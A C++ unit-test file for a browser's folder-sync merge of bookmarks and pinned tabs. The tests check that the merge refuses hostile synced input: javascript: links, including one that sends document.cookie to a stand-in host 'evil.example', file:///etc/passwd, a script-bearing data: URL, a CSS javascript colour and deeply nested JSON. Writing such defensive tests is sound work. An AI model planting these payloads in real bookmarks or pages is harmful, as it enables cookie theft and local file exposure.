#include "../model/BrowserFixture.h"
#include "../library/LibraryTestSupport.h"
#include "DeepInput.h"

#include "app/FolderSyncMerge.h"
#include "app/SyncedBookmarks.h"
#include "library/Bookmarks.h"

namespace vimek::test {
namespace {

class FolderSyncMerge : public BrowserFixture {
protected:
    FolderSyncMerge()
    {
        std::filesystem::create_directories(sync());
        settings.set("syncFolder", sync().string());
    }

    std::filesystem::path sync() const { return dir.path() / "sync"; }

    // Another computer's file, saved `age` seconds ago by its own clock.
    FolderSyncPayload theirs(double age = 10) const
    {
        FolderSyncPayload p;
        p.machine = "Laptop";
        p.machineID = "OTHER-INSTALL";
        p.saved = time.now().plus(-age);
        p.bookmarks = json::encodeValue(std::vector<Bookmark>{Bookmark::link("https://synced.example/", "Synced")});
        return p;
    }

    void writeFile(const FolderSyncPayload& p) const { dir.write("sync/Vimek Sync.json", json::encode(p)); }

    std::unique_ptr<Bookmarks> loadedStore(std::vector<Bookmark> items = {})
    {
        std::filesystem::create_directories(profile());
        dir.write("profile/bookmarks.json", json::encode(items));
        auto store = std::make_unique<Bookmarks>(profile() / "bookmarks.json", &log.alerts);
        waitForLoad(*store);
        return store;
    }

    static TabRecord pin(const Uuid& space, const std::string& url)
    {
        TabRecord r = record(space, url, true);
        r.title = url;
        r.homeURL = url;
        return r;
    }

    static size_t countURL(const Browser& b, const std::string& url)
    {
        return std::count_if(b.tabs().begin(), b.tabs().end(), [&](auto& t) { return t->record().url == url; });
    }

    AlertLog log;
};

TEST_F(FolderSyncMerge, AddsWhatThisWindowLacksAndKeepsTheOldBookmarksBeside)
{
    auto store = loadedStore({Bookmark::link("https://mine.example/", "Mine")});
    auto b = open();
    Uuid shared = b->spaces().front().id;
    b->openTab(b->makeTab(record(shared, "https://open.example/")));
    Tab* current = b->activeTab();

    auto p = theirs();
    Space sameID = b->spaces().front();
    sameID.name = "Renamed there";
    Space onlyThere;
    onlyThere.name = "Only there";
    onlyThere.color = "url(javascript:x)";
    onlyThere.icon = "star";
    p.spaces = {sameID, onlyThere};
    Uuid unknown = Uuid::random();
    p.pins = {pin(shared, "https://open.example/"), pin(onlyThere.id, "https://new-pin.example/"),
        pin(unknown, "https://lost-space.example/"), pin(shared, "file:///etc/passwd"), pin(shared, "javascript:alert(1)")};
    writeFile(p);

    ASSERT_TRUE(mergeFolderSync(*b, *store));
    auto copy = profile() / "bookmarks.before-sync-1.json";
    EXPECT_EQ(b->toast(),
        "Synced from Laptop. Its bookmarks replaced yours; 1 address only this computer had is kept in " + copy.string() + ".");
    ASSERT_EQ(b->spaces().size(), 2u);
    EXPECT_NE(b->spaces()[0].name, "Renamed there") << "a space both have is not updated";
    EXPECT_EQ(b->spaces()[1].name, "Only there");
    EXPECT_EQ(b->spaces()[1].color, Browser::spacePalette()[1]);

    EXPECT_EQ(countURL(*b, "https://open.example/"), 1u);
    EXPECT_EQ(countURL(*b, "file:///etc/passwd"), 0u);
    EXPECT_EQ(countURL(*b, "javascript:alert(1)"), 0u);
    for (auto& t : b->tabs()) {
        const auto& r = t->record();
        if (r.url == "https://new-pin.example/") {
            EXPECT_EQ(r.space, onlyThere.id);
            EXPECT_TRUE(r.pinned);
            EXPECT_EQ(r.homeURL, r.url);
        }
        if (r.url == "https://lost-space.example/") {
            EXPECT_EQ(r.space, b->activeSpaceID());
        }
    }
    EXPECT_EQ(b->activeTab(), current) << "the selection stays";

    ASSERT_EQ(store->items().size(), 1u);
    EXPECT_EQ(store->items()[0].url, "https://synced.example/");
    auto before = json::decode<std::vector<Bookmark>>(dir.read("profile/bookmarks.before-sync-1.json"));
    ASSERT_TRUE(before);
    ASSERT_EQ(before->size(), 1u);
    EXPECT_EQ((*before)[0].url, "https://mine.example/");

    size_t tabs = b->tabs().size();
    b->showToast("");
    EXPECT_FALSE(mergeFolderSync(*b, *store)) << "the same file merges once";
    EXPECT_EQ(b->tabs().size(), tabs);
}

TEST_F(FolderSyncMerge, OnlyWebAddressesComeInAsBookmarks)
{
    auto store = loadedStore({Bookmark::link("https://mine.example/", "Mine")});
    auto b = open();
    auto folder = Bookmark::folder("Tools");
    folder.children->push_back(Bookmark::link("JavaScript:fetch('//evil.example/?'+document.cookie)", "Deep"));
    folder.children->push_back(Bookmark::link("http://kept-in-folder.example/", "Kept"));
    std::vector<Bookmark> tree {Bookmark::link("javascript:alert(document.cookie)", "Bar"),
        Bookmark::link("file:///etc/passwd", "File"), Bookmark::link("data:text/html,<script>x()</script>", "Data"),
        Bookmark::link("http:alert(1)", "No host"), Bookmark::link("HTTPS://Synced.example/", "Synced"), folder};
    auto p = theirs();
    p.bookmarks = json::encodeValue(tree);
    writeFile(p);

    ASSERT_TRUE(mergeFolderSync(*b, *store));
    std::vector<std::string> urls;
    for (const Bookmark* link : bookmarkLinks(store->items()))
        urls.push_back(*link->url);
    EXPECT_EQ(urls, (std::vector<std::string>{"HTTPS://Synced.example/", "http://kept-in-folder.example/"}));
    ASSERT_EQ(store->items().size(), 2u);
    EXPECT_EQ(store->items()[1].title, "Tools") << "a folder stays, without what was left out";
    EXPECT_NE(b->toast()->find(". 5 bookmarks that aren't web addresses were left out."), std::string::npos) << *b->toast();

    // A file of nothing but such links leaves the user's bookmarks alone.
    auto before = store->items();
    p = theirs(5);
    p.bookmarks = json::encodeValue(std::vector<Bookmark>{Bookmark::link("javascript:void 0", "Only")});
    writeFile(p);
    ASSERT_TRUE(mergeFolderSync(*b, *store));
    EXPECT_EQ(store->items(), before);
    EXPECT_EQ(b->toast(), "Synced from Laptop. 1 bookmark that isn't a web address was left out.");
}

TEST_F(FolderSyncMerge, EveryMergeKeepsItsOwnCopyOfTheBookmarksBeforeIt)
{
    auto store = loadedStore({Bookmark::link("https://first.example/", "First")});
    auto b = open();
    const size_t merges = beforeSyncCopies + 2;
    for (size_t i = 1; i <= merges; ++i) {
        auto p = theirs(double(merges - i) + 1);
        p.bookmarks = json::encodeValue(std::vector<Bookmark>{Bookmark::link("https://sync-" + std::to_string(i) + ".example/", "")});
        writeFile(p);
        ASSERT_TRUE(mergeFolderSync(*b, *store)) << i;
    }
    // The copy a merge made is never written over by the next: copy n holds the tree of
    // before merge n, and only the oldest beyond the bound went.
    std::vector<std::string> kept;
    for (const auto& entry : std::filesystem::directory_iterator(profile()))
        if (entry.path().filename().string().starts_with("bookmarks.before-sync"))
            kept.push_back(entry.path().filename().string());
    std::sort(kept.begin(), kept.end());
    EXPECT_EQ(kept.size(), beforeSyncCopies);
    EXPECT_FALSE(std::filesystem::exists(profile() / "bookmarks.before-sync-2.json"));
    auto third = json::decode<std::vector<Bookmark>>(dir.read("profile/bookmarks.before-sync-3.json"));
    ASSERT_TRUE(third && third->size() == 1u);
    EXPECT_EQ((*third)[0].url, "https://sync-2.example/");
    auto last = json::decode<std::vector<Bookmark>>(dir.read("profile/bookmarks.before-sync-" + std::to_string(merges) + ".json"));
    ASSERT_TRUE(last && last->size() == 1u);
    EXPECT_EQ((*last)[0].url, "https://sync-" + std::to_string(merges - 1) + ".example/");
}

TEST_F(FolderSyncMerge, WhichFilesMerge)
{
    struct Case {
        const char* what;
        std::optional<std::string> machineID;
        std::string machine;
        double age;              // seconds before now, by the writer's clock
        double lastMerged;       // syncLastMerged, seconds before now
        double mergedFromThere;  // last merged `saved` from OTHER-INSTALL, seconds before now
        SyncFileVerdict verdict;
    };
    const std::string here = syncMachineName();
    const Case cases[] = {
        {"our own id", "OWN", "Laptop", 10, 1000, 1000, SyncFileVerdict::Ours},
        {"another install on a computer of the same name", "OTHER-INSTALL", here, 10, 1000, 1000, SyncFileVerdict::Merge},
        {"a slow clock there: older than our last write, newer than its last file", "OTHER-INSTALL", "Laptop", 100, 5,
            200, SyncFileVerdict::Merge},
        {"merged already", "OTHER-INSTALL", "Laptop", 100, 1000, 100, SyncFileVerdict::NotNewer},
        {"no id, our name, newer than our last write", std::nullopt, here, 10, 1000, 1000, SyncFileVerdict::Merge},
        {"no id, our name, from our own last write", std::nullopt, here, 10, 10, 1000, SyncFileVerdict::NotNewer},
        {"no id, newer", std::nullopt, "Laptop", 10, 1000, 1000, SyncFileVerdict::Merge},
        {"no id, not newer than our last write", std::nullopt, "Laptop", 10, 10, 1000, SyncFileVerdict::NotNewer},
    };
    settings.set("syncMachineID", "OWN");
    for (const auto& c : cases) {
        FolderSyncPayload p;
        p.machine = c.machine;
        p.machineID = c.machineID;
        p.saved = time.now().plus(-c.age);
        settings.set("syncLastMerged", time.now().plus(-c.lastMerged).unix());
        settings.set("syncMergedFrom", json::Json{{"OTHER-INSTALL", time.now().plus(-c.mergedFromThere).unix()}});
        EXPECT_EQ(syncFileVerdict(p, settings), c.verdict) << c.what;
    }
}

TEST_F(FolderSyncMerge, FilesThatDoNotDecodeAreLeftAloneWithAToastAndUnsetFoldersChangeNothing)
{
    auto store = loadedStore({Bookmark::link("https://mine.example/", "Mine")});
    auto b = open();
    const std::string fields = R"("machine":"Laptop","machineID":"OTHER-INSTALL","saved":1e9,"spaces":[],"pins":[])";
    const struct {
        std::string text;
        const char* why;
    } cases[] = {
        {"{" + fields + "}", "\"bookmarks\" is missing"},
        {R"({"machine":"Laptop","saved":"2026-01-01T00:00:00Z","spaces":[],"pins":[],"bookmarks":[]})", "\"saved\" is not a date"},
        {"not json", "not valid JSON"},
        // 600 KB of brackets: copying or freeing them recursively overflows the stack.
        {"{" + fields + ",\"bookmarks\":[" + test::nestedArrays(300000) + "]}", "nested too deeply"},
    };
    for (const auto& c : cases) {
        dir.write("sync/Vimek Sync.json", c.text);
        EXPECT_FALSE(mergeFolderSync(*b, *store)) << c.why;
        EXPECT_EQ(b->toast(), std::string("\"Vimek Sync.json\" couldn't be read, so nothing was synced from it (") + c.why + ").");
        EXPECT_EQ(dir.read("sync/Vimek Sync.json"), c.text) << "the file is left as it is";
    }
    EXPECT_FALSE(settings.isStored("syncLastMerged"));
    ASSERT_EQ(store->items().size(), 1u);
    EXPECT_EQ(store->items()[0].url, "https://mine.example/");

    // The watcher reads at start on a thread of its own: the deep file is refused there too.
    FolderSyncWatcher watcher(*store);
    b->showToast("");
    watcher.check(*b);
    auto deadline = g_get_monotonic_time() + 5 * G_USEC_PER_SEC;
    while (b->toast() == "" && g_get_monotonic_time() < deadline)
        g_main_context_iteration(nullptr, FALSE);
    EXPECT_EQ(b->toast(), "\"Vimek Sync.json\" couldn't be read, so nothing was synced from it (nested too deeply).");

    writeFile(theirs());
    b->showToast("");
    settings.set("syncFolder", "");
    EXPECT_FALSE(mergeFolderSync(*b, *store));
    auto priv = open(Privacy::Private);
    settings.set("syncFolder", sync().string());
    EXPECT_FALSE(mergeFolderSync(*priv, *store));
    std::filesystem::remove(sync() / "Vimek Sync.json");
    EXPECT_FALSE(mergeFolderSync(*b, *store));
    EXPECT_EQ(b->toast(), "") << "no file is no news";
}

TEST_F(FolderSyncMerge, BookmarksStayWhenTheFileHasNoneOrTheStoreCouldNotBeRead)
{
    auto store = loadedStore({Bookmark::link("https://mine.example/", "Mine")});
    auto b = open();
    auto p = theirs();
    p.bookmarks = json::Json::array();
    writeFile(p);
    ASSERT_TRUE(mergeFolderSync(*b, *store));
    ASSERT_EQ(store->items().size(), 1u);
    EXPECT_EQ(store->items()[0].url, "https://mine.example/");

    auto name = dir / (std::string(250, 'n') + ".json");
    std::filesystem::create_directories(name);
    Bookmarks unreadable(name, &log.alerts);
    unreadable.finishLoading();
    ASSERT_EQ(unreadable.loadOutcome(), LoadOutcome::Unreadable);
    writeFile(theirs(5));
    ASSERT_TRUE(mergeFolderSync(*b, unreadable));
    EXPECT_EQ(b->toast(), "Synced from Laptop. Your bookmarks couldn't be read, so the synced ones weren't kept.");
    EXPECT_TRUE(unreadable.items().empty());
}

TEST_F(FolderSyncMerge, AWriteMergesTheOtherComputersNewerFileFirst)
{
    auto store = loadedStore();
    services.mergeSyncFile = [&](Browser& w) { return mergeFolderSync(w, *store); };
    auto b = open();
    auto p = theirs();
    p.pins = {pin(b->spaces().front().id, "https://their-pin.example/")};
    writeFile(p);

    b->saveNow();
    EXPECT_EQ(countURL(*b, "https://their-pin.example/"), 1u);
    auto written = json::decode<FolderSyncPayload>(dir.read("sync/Vimek Sync.json"));
    ASSERT_TRUE(written);
    EXPECT_EQ(written->machineID, syncMachineID(settings));
    ASSERT_EQ(written->pins.size(), 1u) << "the other computer's pin survives our write";
    EXPECT_EQ(written->pins[0].url, "https://their-pin.example/");
    bool inSession = false;
    for (auto& r : savedSession().tabs)
        inSession = inSession || r.url == "https://their-pin.example/";
    EXPECT_TRUE(inSession) << "the session keeps the merged pin even when no later save comes";
}

TEST_F(FolderSyncMerge, TheWatcherReadsInTheBackgroundAndMergesOnce)
{
    auto store = loadedStore();
    FolderSyncWatcher watcher(*store);
    auto b = open();
    auto p = theirs();
    p.pins = {pin(b->spaces().front().id, "https://their-pin.example/")};
    writeFile(p);

    watcher.check(*b);
    watcher.check(*b);
    EXPECT_EQ(countURL(*b, "https://their-pin.example/"), 0u) << "read off the main loop";
    auto deadline = g_get_monotonic_time() + 5 * G_USEC_PER_SEC;
    while (countURL(*b, "https://their-pin.example/") == 0 && g_get_monotonic_time() < deadline)
        g_main_context_iteration(nullptr, FALSE);
    EXPECT_EQ(countURL(*b, "https://their-pin.example/"), 1u);
    EXPECT_EQ(b->toast(), "Synced from Laptop");

    // Forgetting the merge shows that an unchanged file is not even read again.
    settings.remove("syncMergedFrom");
    EXPECT_FALSE(watcher.mergeNow(*b));
    writeFile(theirs(1));
    EXPECT_TRUE(watcher.mergeNow(*b)) << "a changed file is read at once";
}

} // namespace
} // namespace vimek::test
